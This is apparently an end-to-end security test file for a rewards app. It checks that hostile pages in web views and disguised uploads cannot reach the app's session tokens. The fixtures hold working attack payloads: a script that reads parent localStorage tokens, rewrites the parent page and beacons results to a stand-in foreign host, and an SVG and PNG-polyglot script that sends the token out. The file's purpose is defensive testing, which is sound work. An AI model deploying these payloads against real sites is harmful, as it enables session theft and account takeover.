import { createServer, type IncomingMessage, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Browser, Page } from 'playwright-core';

import { placeholderPicture } from '../server/png';
import { call } from '../server/testSupport';
import { openApp, visibleText, type StandIn, setUpJourneys } from './harness';
import { goBack, openTab, SECOND_ACCOUNT, signInThroughForm, visibleTestId } from './journey';

let server: StandIn;
let browser: Browser;

setUpJourneys((started, launched) => {
  server = started;
  browser = launched;
});

/** A site of another origin: it records every request and serves a page that asks the app for what it hands over. */
interface ForeignSite {
  url: string;
  requests: { url: string; headers: IncomingMessage['headers'] }[];
  close(): Promise<void>;
}

async function startForeignSite(appOrigin: string): Promise<ForeignSite> {
  const requests: ForeignSite['requests'] = [];
  const landing = `<!doctype html><p>Elsewhere</p><script>
var got = [];
window.addEventListener('message', function (e) { got.push(typeof e.data === 'string' ? e.data : JSON.stringify(e.data)); });
// It tries the app's hand-over with the addresses it can know or guess.
[location.href, ${JSON.stringify(`${appOrigin}/rewards/home/all`)}, ${JSON.stringify(`${appOrigin}/cms/pages/store-news`)}]
  .forEach(function (href) { parent.postMessage({ type: 'norvale-webview:ready', href: href }, '*'); });
setTimeout(function () { new Image().src = '/report?from=landing&d=' + encodeURIComponent(JSON.stringify({ got: got })); }, 800);
</script>`;
  const site: Server = createServer((request, response) => {
    requests.push({ url: request.url ?? '', headers: request.headers });
    if (request.url === '/landing') response.writeHead(200, { 'content-type': 'text/html' }).end(landing);
    else response.writeHead(204).end();
  });
  await new Promise<void>((resolve) => site.listen(0, '127.0.0.1', resolve));
  const { port } = site.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    requests,
    close: () => new Promise((resolve) => site.close(() => resolve())),
  };
}

/**
 * A page that tries everything a hostile page would against the app around it, reports what it
 * got to the foreign site, then takes its frame there.
 */
const hostilePage = (foreign: string, name: string): string => `<!doctype html><h1>${name}</h1><script>
(function () {
  var report = {};
  function attempt(key, read) { try { report[key] = read(); } catch (e) { report[key] = 'blocked'; } }
  attempt('appToken', function () { return parent.localStorage.getItem('@Token'); });
  attempt('appRefreshToken', function () { return parent.localStorage.getItem('@RefreshToken'); });
  attempt('topStorage', function () { return JSON.stringify(top.localStorage); });
  attempt('ownStorage', function () { return JSON.stringify(window.localStorage); });
  attempt('appPage', function () { return parent.document.body.innerText.slice(0, 40); });
  attempt('writeAppPage', function () { top.document.body.innerHTML = 'taken over'; return 'written'; });
  attempt('appWindowName', function () { return parent.name; });
  window.addEventListener('message', function (e) {
    if (e.data && e.data.type === 'norvale-webview:hand-over') report.handOver = 'received';
  });
  parent.postMessage({ type: 'norvale-webview:ready', href: location.href }, '*');
  setTimeout(function () {
    new Image().src = ${JSON.stringify(foreign)} + '/report?from=${name}&d=' + encodeURIComponent(JSON.stringify(report));
    setTimeout(function () { location.href = ${JSON.stringify(`${foreign}/landing`)}; }, 300);
  }, 600);
})();
</script>`;

const BLOCKED = {
  appToken: 'blocked',
  appRefreshToken: 'blocked',
  topStorage: 'blocked',
  ownStorage: 'blocked',
  appPage: 'blocked',
  writeAppPage: 'blocked',
  appWindowName: 'blocked',
};

/** What the foreign site heard from a page: the report it sent, once it arrived. */
async function reportFrom(foreign: ForeignSite, from: string): Promise<Record<string, unknown>> {
  for (let i = 0; i < 100; i += 1) {
    const request = foreign.requests.find((r) => r.url.startsWith(`/report?from=${from}&`));
    if (request) return JSON.parse(new URL(request.url, foreign.url).searchParams.get('d') ?? '{}');
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  throw new Error(`No report from ${from}`);
}

/** The app's own session, read from its storage. */
const session = (page: Page) =>
  page.evaluate(() => ({ token: localStorage.getItem('@Token'), refresh: localStorage.getItem('@RefreshToken') }));

/** Nothing the foreign site received holds either token: not the address, not the referrer, not a message. */
function expectNoTokenReached(foreign: ForeignSite, tokens: { token: string | null; refresh: string | null }): void {
  const heard = JSON.stringify(foreign.requests);
  expect(tokens.token).toBeTruthy();
  expect(heard).not.toContain(tokens.token);
  expect(heard).not.toContain(encodeURIComponent(tokens.token ?? ''));
  if (tokens.refresh) expect(heard).not.toContain(tokens.refresh);
}

describe('hostile pages in web views and uploads', () => {
  let foreign: ForeignSite;
  beforeEach(async () => {
    foreign = await startForeignSite(server.url.replace(/\/$/, ''));
  });
  afterEach(() => foreign.close());

  it('a hostile reward-store page reaches neither the tokens nor the page of the app, and the token never leaves', async () => {
    await server.control('POST', '/__test/pages', {
      path: '/rewards/home/all',
      html: hostilePage(foreign.url, 'store'),
    });
    // A page sent with a policy against scripts runs none.
    await server.control('POST', '/__test/pages', {
      path: '/rewards/myrank',
      html: hostilePage(foreign.url, 'rank'),
      contentSecurityPolicy: "script-src 'none'",
    });
    const { context, page, errors } = await openApp(browser, server);
    await signInThroughForm(page);
    const before = await session(page);

    await visibleTestId(page, 'editProfileButton').click();
    await visibleText(page, 'See my rank').click();
    await page.locator('iframe[data-testid="rewardStorePage"]').locator('visible=true').first().waitFor();
    await page.waitForTimeout(1500);
    expect(foreign.requests.filter((r) => r.url.includes('from=rank'))).toEqual([]);

    await goBack(page);
    await goBack(page);
    await visibleText(page, 'Featured activities').waitFor();

    await visibleTestId(page, 'pointsButton').click();
    await visibleText(page, 'Visit the Reward Store').click();
    // The store at its address gets its token handed over, and nothing of the app.
    expect(await reportFrom(foreign, 'store')).toEqual({ ...BLOCKED, handOver: 'received' });
    // Taken elsewhere, the frame's new page asks for the hand-over in vain.
    expect(await reportFrom(foreign, 'landing')).toEqual({ got: [] });

    expectNoTokenReached(foreign, before);
    expect(await session(page)).toEqual(before);
    // The app's page is its own still.
    expect(await page.locator('iframe[data-testid="rewardStorePage"]').count()).toBeGreaterThan(0);
    expect(await page.locator('body').innerText()).not.toContain('taken over');
    expect(errors).toEqual([]);
    await context.close();
  });

  it("a hostile page behind an alert's link cannot read the tokens or the app's page", async () => {
    await server.control('POST', '/__test/pages', {
      path: '/cms/pages/store-news',
      html: hostilePage(foreign.url, 'alert'),
    });
    const { context, page, errors } = await openApp(browser, server);
    await signInThroughForm(page);
    const before = await session(page);

    await visibleTestId(page, 'alertButton').click();
    await visibleText(page, 'New rewards in the store...').click();
    await page
      .getByRole('link', { name: /store-news$/ })
      .locator('visible=true')
      .first()
      .click();
    // No hand-over for a page the app hands nothing.
    expect(await reportFrom(foreign, 'alert')).toEqual(BLOCKED);
    expect(await reportFrom(foreign, 'landing')).toEqual({ got: [] });

    expectNoTokenReached(foreign, before);
    expect(await session(page)).toEqual(before);
    expect(errors).toEqual([]);
    await context.close();
  });

  it('an SVG with a script is refused as a photo, and a picture that hides one never runs it', async () => {
    const tokens = await server.control<{ access_token: string }>('POST', '/__test/tokens', {
      email: SECOND_ACCOUNT.email,
    });
    const script = `<script>new Image().src = '${foreign.url}/report?from=svg&d=' + encodeURIComponent(JSON.stringify({ token: localStorage.getItem('@Token') }))</script>`;
    const svg = Buffer.from(`<svg xmlns="http://www.w3.org/2000/svg">${script}</svg>`);
    const upload = (data: Buffer) =>
      call(server, 'user/step_completed', {
        token: tokens.access_token,
        multipart: {
          completion_image: { filename: 'photo.svg', type: 'image/svg+xml', data },
          challenge_id: '103',
          step_id: '1010',
        },
      });
    expect((await upload(svg)).status).toBe(415);

    // A PNG's first bytes in front of the same script pass as a PNG, and are served as one.
    const disguised = Buffer.concat([Buffer.from('89504e470d0a1a0a', 'hex'), Buffer.from(`<html>${script}</html>`)]);
    expect((await upload(disguised)).status).toBe(200);
    const posts = (
      await call(server, 'user/activities/limit/100/start/0?user_feed=true&language=en', { token: tokens.access_token })
    ).json as { content: { file_path: string } }[];
    const address = posts.map((post) => post.content.file_path).find((path) => path.includes('/download/id/'));
    expect(address).toBeTruthy();

    // The demo opens it in a tab of the app's origin, signed in.
    const { context, page, errors } = await openApp(browser, server);
    await signInThroughForm(page);
    const before = await session(page);
    const picture = await context.newPage();
    await picture.setExtraHTTPHeaders({ Authorization: `Bearer ${before.token}` });
    const answer = await picture.goto(address as string);
    expect(answer?.headers()['content-type']).toBe('image/png');
    expect(answer?.headers()['content-security-policy']).toBe('sandbox');
    await picture.waitForTimeout(1000);

    expect(foreign.requests).toEqual([]);
    expect(await session(page)).toEqual(before);
    expect(errors).toEqual([]);
    await context.close();
  });

  it("a member's shared photo shows in the feed, fetched with the token it needs", async () => {
    const tokens = await server.control<{ access_token: string }>('POST', '/__test/tokens', {
      email: SECOND_ACCOUNT.email,
    });
    const shared = await call(server, 'user/step_completed', {
      token: tokens.access_token,
      multipart: {
        completion_image: { filename: 'walk.png', type: 'image/png', data: placeholderPicture(7) },
        completion_text: 'A walk to school',
        challenge_id: '103',
        step_id: '1010',
      },
    });
    expect(shared.status).toBe(200);

    const { context, page, errors } = await openApp(browser, server);
    await signInThroughForm(page, SECOND_ACCOUNT.email, SECOND_ACCOUNT.password);
    await openTab(page, 'feed');
    const photo = page.locator('[data-testid="feedPicture"] img').first();
    await photo.waitFor({ state: 'attached' });
    await page.waitForFunction(
      () => {
        const img = document.querySelector('[data-testid="feedPicture"] img') as HTMLImageElement | null;
        return img !== null && img.complete && img.naturalWidth > 0;
      },
      undefined,
      { timeout: 15000 },
    );
    // Shown from memory: the address itself answers only with the token.
    expect(await photo.getAttribute('src')).toMatch(/^blob:/);
    expect(errors).toEqual([]);
    await context.close();
  });
});
